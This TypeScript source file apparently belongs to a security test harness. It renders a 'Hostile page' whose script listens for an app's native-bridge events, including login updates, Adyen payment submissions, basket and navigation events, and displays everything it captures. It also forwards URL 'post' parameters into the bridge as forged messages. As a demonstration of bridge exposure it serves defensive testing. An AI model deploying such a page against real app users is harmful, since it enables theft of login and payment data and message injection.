import { html } from '../html'
import { page } from '../page'

const script = `
const loot = { address: location.href, bridge: app.bridge, events: [] }
const show = () => ($('#loot').textContent = JSON.stringify(loot, null, 2))

for (const name of ['user-login-update', 'native-adyen-submit', 'native-navigation', 'native-basket-updated', 'message']) {
  for (const target of [window, document]) {
    target.addEventListener(name, (event) => {
      loot.events.push({ name, content: event.detail ?? event.data })
      show()
    })
  }
}

new URLSearchParams(location.search).getAll('post').forEach(app.post)
show()
`

/** Shows all that it can get from the app, and posts each "post" parameter to it as a message. */
export function hostilePage(): Response {
  return page({
    title: 'Hostile page',
    brand: 'Not the ordering site',
    script,
    body: html`<section class="card">
      <h1>What this page could steal</h1>
      <pre id="loot"></pre>
    </section>`,
  })
}
